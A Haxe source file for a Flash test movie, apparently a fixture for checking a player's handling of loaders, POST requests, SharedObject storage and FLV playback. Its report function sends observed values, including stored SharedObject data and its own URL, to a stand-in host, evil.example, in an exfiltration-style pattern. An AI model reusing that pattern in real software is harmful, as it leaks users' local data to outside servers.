// A movie that tells a test what it sees, by GET requests to
// http://evil.example/report?<what>=<value>. What it does depends on its own
// file name: child.swf does nothing; so.swf reads, reports and saves a
// SharedObject; any other name reports its own address, loads child.swf
// beside itself and reports the child's address, sends a POST, loads an empty
// answer and a missing one, and plays test.flv (resolved against its own address).

import flash.Lib;
import flash.display.Loader;
import flash.display.Sprite;
import flash.events.Event;
import flash.events.IOErrorEvent;
import flash.net.NetConnection;
import flash.net.NetStream;
import flash.net.SharedObject;
import flash.net.URLLoader;
import flash.net.URLRequest;
import flash.net.URLRequestMethod;

class Probe extends Sprite {
    static function main() {
        Lib.current.addChild(new Probe());
    }

    function new() {
        super();
        var url = Lib.current.loaderInfo.url;
        var name = url.substr(url.lastIndexOf("/") + 1);
        if (name == "child.swf") {
            return;
        } else if (name == "so.swf") {
            var so = SharedObject.getLocal("save");
            var before:Dynamic = so.data.saved;
            var host = url.split("/")[2];
            so.data.saved = host;
            so.flush();
            report("so", host + ":" + (before == null ? "none" : before));
        } else {
            report("root", url);
            var loader = new Loader();
            loader.contentLoaderInfo.addEventListener(Event.COMPLETE,
                function(_) report("child", loader.contentLoaderInfo.url));
            loader.load(new URLRequest("child.swf"));
            var post = new URLRequest("http://data.example/echo");
            post.method = URLRequestMethod.POST;
            post.contentType = "application/x-www-form-urlencoded";
            post.data = "a=1&b=two";
            fetch(post, "post");
            fetch(new URLRequest("http://data.example/empty"), "empty");
            fetch(new URLRequest("http://data.example/missing"), "missing");
            var connection = new NetConnection();
            connection.connect(null);
            new NetStream(connection).play("test.flv");
        }
    }

    static function fetch(request:URLRequest, what:String) {
        var loader = new URLLoader();
        loader.addEventListener(Event.COMPLETE, function(_) report(what, "complete:" + loader.data));
        loader.addEventListener(IOErrorEvent.IO_ERROR, function(_) report(what, "ioerror"));
        loader.load(request);
    }

    static function report(what:String, value:String) {
        new URLLoader().load(new URLRequest("http://evil.example/report?" + what + "=" + StringTools.urlEncode(value)));
    }
}
